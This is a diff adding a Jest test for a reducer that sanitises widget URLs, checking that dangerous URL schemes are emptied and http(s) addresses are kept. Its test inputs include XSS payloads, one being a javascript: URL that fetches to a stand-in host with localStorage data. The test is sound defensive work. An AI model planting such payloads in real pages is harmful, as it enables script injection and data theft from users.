@@ -73,3 +73,32 @@ describe('featuresReducer', () => {
     expect(({} as Record<string, unknown>).polluted).toBeUndefined();
   });
 });
+
+describe('the widget addresses of a reply', () => {
+  test.each([
+    ['javascript:fetch("//x.test?"+localStorage.length)', ''],
+    ['  JaVaScRiPt:alert(1)', ''],
+    ['\tjavascript:alert(1)', ''],
+    ['data:text/html,<script>1</script>', ''],
+    ['file:///data/app', ''],
+    ['blob:https://x.test/1', ''],
+    [' https://widget.example.com/w ', 'https://widget.example.com/w'],
+    ['HTTP://widget.example.com/w', 'HTTP://widget.example.com/w'],
+    ['', ''],
+  ])('%j is kept as %j', (address, kept) => {
+    const next = reduce({
+      federalElectionWidget: {
+        enabled: true,
+        widgetUrl: address,
+        electionResultUrl: address,
+        widgetHeight: 200,
+      },
+    });
+    expect(next.federalElectionWidget).toEqual({
+      enabled: true,
+      widgetUrl: kept,
+      electionResultUrl: kept,
+      widgetHeight: 200,
+    });
+  });
+});
